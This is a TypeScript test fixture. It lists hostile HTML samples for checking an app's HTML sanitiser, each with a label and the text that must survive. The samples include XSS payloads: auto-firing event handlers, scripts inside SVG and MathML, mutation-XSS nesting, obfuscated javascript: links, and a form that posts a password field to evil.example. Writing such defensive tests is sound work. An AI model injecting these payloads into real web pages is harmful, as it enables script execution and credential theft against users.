/**
 * Hostile server HTML, shared by the sanitiser's unit tests and the end-to-end checks of every
 * field that shows server text. Each entry: what it tries, the HTML, and a text that must survive
 * the sanitiser where there is one. Every script or handler in them sets `window.kelioHostile`
 * (or opens a dialog), so a check in a real browser can tell whether any of it ever ran.
 */
export const HOSTILE_FLAG = 'kelioHostile';

export type HostileHtml = readonly [label: string, html: string, survivor?: string];

export const HOSTILE_HTML: readonly HostileHtml[] = [
  [
    'a form with inputs and a button',
    '<form action="https://evil.example/steal"><input name="pw" autofocus onfocus="window.kelioHostile=\'focus\'"><button formaction="https://evil.example">Send</button></form>',
    'Send',
  ],
  [
    'an overlay that covers the screen',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sign in again</div>',
    'Sign in again',
  ],
  [
    'a style sheet',
    '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">Text',
    'Text',
  ],
  [
    'the app\u2019s own classes and ids',
    '<div class="fatal-start" id="root">Boo</div><img name="getElementById" src="https://ok.example/a.png">',
    'Boo',
  ],
  [
    'event handlers',
    '<p onclick="window.kelioHostile=\'click\'" onmouseover="window.kelioHostile=\'over\'">Hi</p><img src="https://ok.example/a.png" onerror="alert(1)">',
    'Hi',
  ],
  [
    'handlers that fire by themselves',
    '<img src="x" onerror="window.kelioHostile=\'error\'"><svg onload="window.kelioHostile=\'svg\'"></svg><details open ontoggle="window.kelioHostile=\'toggle\'">Auto</details><video><source onerror="window.kelioHostile=\'video\'"></video>',
    'Auto',
  ],
  [
    'scripts, also inside SVG and MathML',
    '<script>window.kelioHostile="script"</script><svg><script>alert(2)</script></svg><math><mi xlink:href="javascript:alert(3)">m</mi></math>ok',
    'ok',
  ],
  [
    'markup that changes meaning when parsed again',
    "<noscript><p title=\"</noscript><img src=x onerror=window.kelioHostile='mx1'>\"></noscript><math><mtext><table><mglyph><style><img src=x onerror=window.kelioHostile='mx2'></style></mglyph></table></mtext></math>Still",
    'Still',
  ],
  [
    'frames, objects and embeds',
    '<iframe src="https://evil.example" srcdoc="<script>parent.kelioHostile=1</script>"></iframe><object data="x.swf"></object><embed src="x.swf">after',
    'after',
  ],
  [
    'a base address and a refresh',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">x',
    'x',
  ],
  [
    'javascript: links, also disguised',
    '<a href="javascript:window.kelioHostile=\'link\'">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="jav&#x09;ascript:alert(1)">c</a>',
    'a',
  ],
  [
    'tel:, mailto: and //host links',
    '<a href="tel:+6221000">call</a><a href="mailto:a@b.c">mail</a><a href="//evil.example/x">proto</a>',
    'call',
  ],
  [
    'data: and blob: links',
    '<a href="data:text/html,<script>alert(1)</script>">d</a><a href="blob:https://x/y">b</a>',
    'd',
  ],
  [
    'SVG images and srcset',
    '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img srcset="https://evil.example/a.png 1x" src="https://ok.example/b.png">',
    undefined,
  ],
  [
    'a link with target and a named window',
    '<a href="https://ok.example/x" target="_top" name="top">ok</a>',
    'ok',
  ],
];
